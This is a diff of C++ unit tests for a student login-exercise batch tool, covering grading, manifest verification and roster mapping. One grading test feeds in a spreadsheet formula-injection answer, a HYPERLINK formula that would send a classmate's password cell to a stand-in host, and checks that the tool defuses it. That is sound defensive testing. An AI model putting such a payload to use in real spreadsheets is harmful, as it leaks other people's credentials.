@@ -10,6 +10,7 @@
 #include <filesystem>
 #include <fstream>
 #include <functional>
+#include <unistd.h>
 
 namespace fs = std::filesystem;
 
@@ -105,7 +106,15 @@ std::string submissions_csv() {
     return text;
 }
 
-class Grade : public tool_workspace {};
+class Grade : public tool_workspace {
+  protected:
+    // A copy of the batch, to break.
+    fs::path copied_batch() const {
+        const fs::path copy = path("batch");
+        fs::copy(batch_dir, copy);
+        return copy;
+    }
+};
 
 TEST_F(Grade, JudgesEachAnswerAsTheStudentsProgramWould) {
     const run_result run = run_tool({"grade", "--id-column", "student_id", batch_dir.string(),
@@ -167,6 +176,103 @@ TEST_F(Grade, RefusesSubmissionsItCannotReadInOneLine) {
               "login_gate_batch: " + path("nowhere").string() + ": is not a batch folder\n");
 }
 
+TEST_F(Grade, WritesItsOutputFileWholeAndPrivateOrLeavesItAsItWas) {
+    const fs::path answers = write("answers.csv", "student_id,answer\n" + student(1).student_id +
+                                                      "," + student(1).password() + "\n");
+    const fs::path grades = path("grades.csv");
+    const run_result run =
+        run_tool({"grade", "-o", grades.string(), batch_dir.string(), answers.string()});
+    ASSERT_EQ(run.exit_status, 0) << run.errors;
+    EXPECT_EQ(run.output, "");
+    EXPECT_EQ(run.errors, "1 correct, 0 wrong, 0 not in batch, 3 no answer\n");
+    EXPECT_EQ(read_file(grades), "student_id,set,result\n" + student(1).student_id +
+                                     ",01,correct\n" + student(2).student_id + ",02,no answer\n" +
+                                     student(3).student_id + ",03,no answer\n" +
+                                     student(4).student_id + ",04,no answer\n");
+    EXPECT_EQ(fs::status(grades).permissions(), fs::perms::owner_read | fs::perms::owner_write);
+
+    std::ofstream(grades, std::ios::trunc) << "last week's grades\n";
+    child_process::setup small_files;
+    small_files.file_size_limit = 40; // the grades are longer
+    const run_result failed =
+        run_tool({"grade", "--output=" + grades.string(), batch_dir.string(), answers.string()},
+                 small_files);
+    EXPECT_EQ(failed.exit_status, 1);
+    EXPECT_EQ(failed.output, "");
+    EXPECT_EQ(failed.errors, "login_gate_batch: " + grades.string() +
+                                 ": cannot be written: File too large; it was left as it was\n");
+    EXPECT_EQ(read_file(grades), "last week's grades\n");
+    EXPECT_EQ(std::distance(fs::directory_iterator(path("")), {}), 2) << "left something beside";
+}
+
+// A cell that a spreadsheet would run as a formula is written to be shown:
+// an answer that would send a classmate's password (their answer in C3) to
+// another site, a made-up ID, and every other character that starts one.
+TEST_F(Grade, WritesNoCellThatASpreadsheetWouldRun) {
+    const std::string ann = student(1).student_id;
+    const std::string bo = student(2).student_id;
+    const fs::path answers =
+        write("answers.csv", "student_id,answer\n"
+                             "=1+2,x\n" +
+                                 ann + ",\"=HYPERLINK(\"\"http://x/?\"\"&C3,\"\"click\"\")\"\n" +
+                                 bo + ",+1\n" + ann + ",-1\n" + bo + ",@SUM(A1)\n" + ann +
+                                 ",\"\tx\"\n" + bo + ",\"\rx\"\n");
+    const run_result run =
+        run_tool({"grade", "--show-answers", batch_dir.string(), answers.string()});
+    EXPECT_EQ(run.exit_status, 0) << run.errors;
+    EXPECT_EQ(run.output,
+              "student_id,set,result,answer\n"
+              "'=1+2,,not in batch,x\n" +
+                  ann + ",01,wrong,\"'=HYPERLINK(\"\"http://x/?\"\"&C3,\"\"click\"\")\"\n" + bo +
+                  ",02,wrong,'+1\n" + ann + ",01,wrong,'-1\n" + bo + ",02,wrong,'@SUM(A1)\n" + ann +
+                  ",01,wrong,'\tx\n" + bo + ",02,wrong,\"'\rx\"\n" + student(3).student_id +
+                  ",03,no answer,\n" + student(4).student_id + ",04,no answer,\n");
+}
+
+// A set file the tool cannot take ends the run in one line naming the file
+// and the rule, never in an abort (and its core file of key tables).
+struct broken_set_case {
+    const char* name;
+    const char* key_table; // JSON values
+    const char* key_offset;
+    const char* password_length;
+    const char* rule;
+
+    friend void PrintTo(const broken_set_case& test, std::ostream* out) {
+        *out << test.name;
+    }
+};
+
+class GradeRefusesABrokenSet : public Grade, public testing::WithParamInterface<broken_set_case> {};
+
+TEST_P(GradeRefusesABrokenSet, InOneLine) {
+    const broken_set_case& test = GetParam();
+    const fs::path batch = copied_batch();
+    const std::string table = "\"" + std::string(100, 'a') + "\"";
+    std::ofstream(batch / "02.json", std::ios::trunc)
+        << "{\"student_id\": \"00270002\", \"key_table\": "
+        << (test.key_table != nullptr ? test.key_table : table.c_str())
+        << ", \"key_offset\": " << test.key_offset
+        << ", \"password_length\": " << test.password_length << "}\n";
+    const run_result run =
+        run_tool({"grade", batch.string(), write("answers.csv", "student_id,answer\n").string()});
+    EXPECT_EQ(run.exit_status, 1);
+    EXPECT_EQ(run.output, "");
+    EXPECT_EQ(run.errors,
+              "login_gate_batch: " + (batch / "02.json").string() + ": " + test.rule + "\n");
+}
+
+INSTANTIATE_TEST_SUITE_P(
+    SetFiles, GradeRefusesABrokenSet,
+    testing::Values(broken_set_case{"letters_in_a_number", nullptr, "\"ab\"", "12",
+                                    "key_offset: must be a whole number from 0 to 255"},
+                    broken_set_case{"a_number_where_a_text_belongs", "12345", "0", "12",
+                                    "key_table: must be 78 to 255 characters long"},
+                    broken_set_case{"a_number_too_large_for_any_integer", nullptr, "0",
+                                    "123456789012345678901234567890",
+                                    "password_length: must be a whole number from 10 to 19"}),
+    testing::PrintToStringParamName());
+
 // A manifest naming one built program, and a row whose checksum differs
 // from that program's in its last digit only.
 class Verify : public tool_workspace {
@@ -177,10 +283,10 @@ class Verify : public tool_workspace {
         const std::string checksum = sum.output.substr(0, 64);
         std::string near = checksum;
         near.back() = near.back() == '0' ? '1' : '0';
-        manifest_ = write("manifest.csv", "set,student_id,file,sha256\n"
-                                          "01,20240001,login_gate_01_20240001/login_gate_01," +
-                                              checksum + "\n02,20240002,x/login_gate_02," + near +
-                                              "\n");
+        manifest_ =
+            write("manifest.csv", "set,student_id,file,sha256\n"
+                                  "01,20240001,login_gate_01_20240001/login_gate_01," +
+                                      checksum + "\n02,20240002,x/login_gate_02," + near + "\n");
     }
     const fs::path program_ = LOGIN_GATE_FIRST_PROGRAM;
     fs::path manifest_;
@@ -204,16 +310,109 @@ TEST_F(Verify, NamesTheStudentOfAProgramAndNoOtherFile) {
               copy.string() + ": not a program of this batch\n");
 }
 
-TEST_F(Verify, AFileThatCannotBeReadExits2AndTheOthersAreStillLookedUp) {
-    for (const fs::path& unreadable : {path("login_gate_01.exee"), path("")}) {
-        const run_result run =
-            run_tool({"verify", manifest_.string(), unreadable.string(), program_.string()});
-        EXPECT_EQ(run.exit_status, 2);
-        EXPECT_NE(run.errors.find(unreadable.string() + ": cannot be read"), std::string::npos)
-            << run.errors;
-        EXPECT_NE(run.output.find(program_.string() + ": set 01"), std::string::npos);
+// Each FILE that cannot be read is named on standard error, with why, and
+// the FILE after it is still looked up.
+struct unreadable_case {
+    const char* name;
+    std::function<std::string(const fs::path& workspace)> make; // the FILE, made
+    const char* why;
+
+    friend void PrintTo(const unreadable_case& test, std::ostream* out) {
+        *out << test.name;
     }
+};
+
+class VerifyUnreadable : public Verify, public testing::WithParamInterface<unreadable_case> {};
+
+TEST_P(VerifyUnreadable, ExitsWith2AndLooksUpTheRest) {
+    if (std::string(GetParam().name) == "no_permission" && ::geteuid() == 0) {
+        GTEST_SKIP() << "every file is readable to root";
+    }
+    const std::string file = GetParam().make(path(""));
+    const run_result run = run_tool({"verify", manifest_.string(), file, program_.string()});
+    EXPECT_EQ(run.exit_status, 2);
+    EXPECT_EQ(run.errors,
+              "login_gate_batch: " + file + ": cannot be read: " + GetParam().why + "\n");
+    EXPECT_EQ(run.output, program_.string() + ": set 01, student 20240001 "
+                                              "(login_gate_01_20240001/login_gate_01)\n");
 }
+
+INSTANTIATE_TEST_SUITE_P(
+    Paths, VerifyUnreadable,
+    testing::Values(
+        unreadable_case{"mistyped",
+                        [](const fs::path& at) { return (at / "login_gate_01.exee").string(); },
+                        "No such file or directory"},
+        unreadable_case{"a_folder",
+                        [](const fs::path& at) {
+                            fs::create_directory(at / "returned");
+                            return (at / "returned").string();
+                        },
+                        "is a folder"},
+        unreadable_case{"a_dangling_link",
+                        [](const fs::path& at) {
+                            fs::create_symlink("gone", at / "login_gate_01");
+                            return (at / "login_gate_01").string();
+                        },
+                        "No such file or directory"},
+        unreadable_case{"a_loop_of_links",
+                        [](const fs::path& at) {
+                            fs::create_symlink("b", at / "a");
+                            fs::create_symlink("a", at / "b");
+                            return (at / "a").string();
+                        },
+                        "Too many levels of symbolic links"},
+        unreadable_case{"no_permission",
+                        [](const fs::path& at) {
+                            std::ofstream(at / "locked") << "a program\n";
+                            fs::permissions(at / "locked", fs::perms::none);
+                            return (at / "locked").string();
+                        },
+                        "Permission denied"},
+        unreadable_case{"a_name_too_long",
+                        [](const fs::path& at) { return (at / std::string(300, 'x')).string(); },
+                        "File name too long"}),
+    testing::PrintToStringParamName());
+
+// Any other table given as the manifest is refused in one line: every row
+// is checked, not only the header.
+struct not_a_manifest_case {
+    const char* name;
+    const char* text;
+    const char* rule; // after "line N: "
+
+    friend void PrintTo(const not_a_manifest_case& test, std::ostream* out) {
+        *out << test.name;
+    }
+};
+
+class VerifyRefuses : public Verify, public testing::WithParamInterface<not_a_manifest_case> {};
+
+TEST_P(VerifyRefuses, ATableThatIsNotAManifest) {
+    const fs::path table = write("table.csv", GetParam().text);
+    const run_result run = run_tool({"verify", table.string(), program_.string()});
+    EXPECT_EQ(run.exit_status, 2);
+    EXPECT_EQ(run.output, "");
+    EXPECT_EQ(run.errors, "login_gate_batch: " + table.string() + ": " + GetParam().rule + "\n");
+}
+
+INSTANTIATE_TEST_SUITE_P(
+    Tables, VerifyRefuses,
+    testing::Values(
+        not_a_manifest_case{"a_roster", "name,student_id\nAnn,20270001\n",
+                            "line 1: must be the header set,student_id,file,sha256 of a batch's "
+                            "manifest"},
+        not_a_manifest_case{"rows_of_two_columns", "set,student_id,file,sha256\n01,20270001\n",
+                            "line 2: has 2 fields, but the header has 4"},
+        not_a_manifest_case{"a_row_without_a_checksum",
+                            "set,student_id,file,sha256\n01,20270001,a/login_gate_01,none\n",
+                            "line 2: sha256: must be 64 lower-case hexadecimal digits; this is "
+                            "not a batch's manifest"},
+        not_a_manifest_case{"a_row_without_a_student",
+                            "set,student_id,file,sha256\n01,Ann,a/login_gate_01,none\n",
+                            "line 2: student_id: must be 8 digits; this is not a batch's "
+                            "manifest"}),
+    testing::PrintToStringParamName());
 
 class Mapping : public tool_workspace {};
 
@@ -236,6 +435,24 @@ TEST_F(Mapping, PairsTheRosterRowsWithTheBundlesOnlyWhenTheyHoldMore) {
     const run_result none = run_tool({"mapping", plain.string(), path("none.csv").string()});
     EXPECT_EQ(none.exit_status, 0) << none.errors;
     EXPECT_FALSE(fs::exists(path("none.csv")));
+}
+
+// Roster cells go out as they came in, but never as a formula.
+TEST_F(Mapping, WritesNoCellThatASpreadsheetWouldRun) {
+    const fs::path batch = path("batch");
+    fs::copy(batch_dir, batch);
+    fs::remove(batch / "roster.csv");
+    std::ofstream(batch / "roster.csv") << "student_id,=name\n20270001,@SUM(A1)\n00270002,-Bo\n"
+                                           "20270003,+Cy\n20270004,Dee\n";
+    const run_result run = run_tool({"mapping", batch.string(), path("students.csv").string()});
+    ASSERT_EQ(run.exit_status, 0) << run.errors;
+    EXPECT_EQ(read_file(path("students.csv")), "student_id,'=name,bundle\n"
+                                               "20270001,'@SUM(A1),login_gate_01_20270001.zip\n"
+                                               "00270002,'-Bo,login_gate_02_00270002.zip\n"
+                                               "20270003,'+Cy,login_gate_03_20270003.zip\n"
+                                               "20270004,Dee,login_gate_04_20270004.zip\n");
+    EXPECT_EQ(fs::status(path("students.csv")).permissions(),
+              fs::perms::owner_read | fs::perms::owner_write);
 }
 
 } // namespace
